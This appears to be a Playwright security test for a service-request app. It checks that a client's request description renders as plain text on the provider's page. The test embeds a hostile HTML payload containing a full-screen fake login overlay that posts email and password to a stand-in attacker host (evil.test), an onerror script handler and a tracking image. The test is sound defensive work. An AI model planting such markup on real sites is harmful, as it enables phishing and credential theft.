// A client's request description is user text: whatever markup it holds, the provider's page
// shows its words and nothing that could pass for the app (a sign-in form, an overlay, a picture).
import { expect, test } from '@playwright/test';
import { ContentTypeIds } from '../src/constants/contentTypes';
import { JobRequestKeys } from '../src/constants/fieldKeys';
import { openFromList } from './requestDetail';
import { createProvider, createUser, dbPatch, signedInPhone } from './support';
import { recordAt, seedRequest } from './threads';

const HOSTILE =
  '<p>Se sale el agua del fregadero</p>' +
  '<div style="position:fixed;inset:0;z-index:99999;background:#fff">' +
  '<form action="https://evil.test/login" method="post">' +
  '<h1>Tu sesión caducó</h1>' +
  '<input name="email" placeholder="Correo">' +
  '<input type="password" name="password" placeholder="Contraseña">' +
  '<button type="submit">Entrar</button>' +
  '</form></div>' +
  '<img src="https://evil.test/pixel.png" onerror="window.__hacked=1;alert(1)">' +
  '<b onmouseover="window.__hacked=2">Gracias</b>';

test('a hostile request description is drawn as plain text on the provider’s page', async ({
  browser,
}) => {
  const stamp = Date.now().toString(36);
  const provider = await createProvider({ name: `Taller Hostil ${stamp}` });
  const client = await createUser({ name: `Hugo Hostil ${stamp}` });
  const id = await seedRequest(
    { uid: client.uid, name: `Hugo Hostil ${stamp}` },
    { uid: provider.uid, name: `Taller Hostil ${stamp}` },
  );
  await dbPatch(recordAt(ContentTypeIds.jobRequest, id), { [JobRequestKeys.description]: HOSTILE });

  const { context, page, errors } = await signedInPhone(browser, provider);
  const dialogs: string[] = [];
  page.on('dialog', (d) => {
    dialogs.push(d.message());
    void d.dismiss();
  });
  const outside: string[] = [];
  page.on('request', (r) => {
    if (r.url().includes('evil.test')) outside.push(r.url());
  });

  await openFromList(page, id);
  const description = page.getByTestId('details-description');
  await expect(description).toContainText('Se sale el agua del fregadero');
  await expect(description).toContainText('Tu sesión caducó');
  await expect(description).toContainText('Gracias');
  await expect(description.locator('form, input, button, img, h1, [style], [onerror]')).toHaveCount(
    0,
  );
  await expect(page.locator('input[type="password"]')).toHaveCount(0);
  await description.getByText('Gracias').hover();
  const fixed = await description.evaluate((root) =>
    [root, ...root.querySelectorAll('*')].some((e) => getComputedStyle(e).position === 'fixed'),
  );
  expect(fixed).toBe(false);
  // Nothing lies over the page: its own back button takes the tap.
  await page.getByTestId('details-back').click();
  await expect(page.getByTestId('main-screen')).toBeVisible();

  expect(await page.evaluate(() => (window as { __hacked?: number }).__hacked)).toBeUndefined();
  expect(dialogs).toEqual([]);
  expect(outside).toEqual([]);
  expect(errors).toEqual([]);
  await context.close();
});
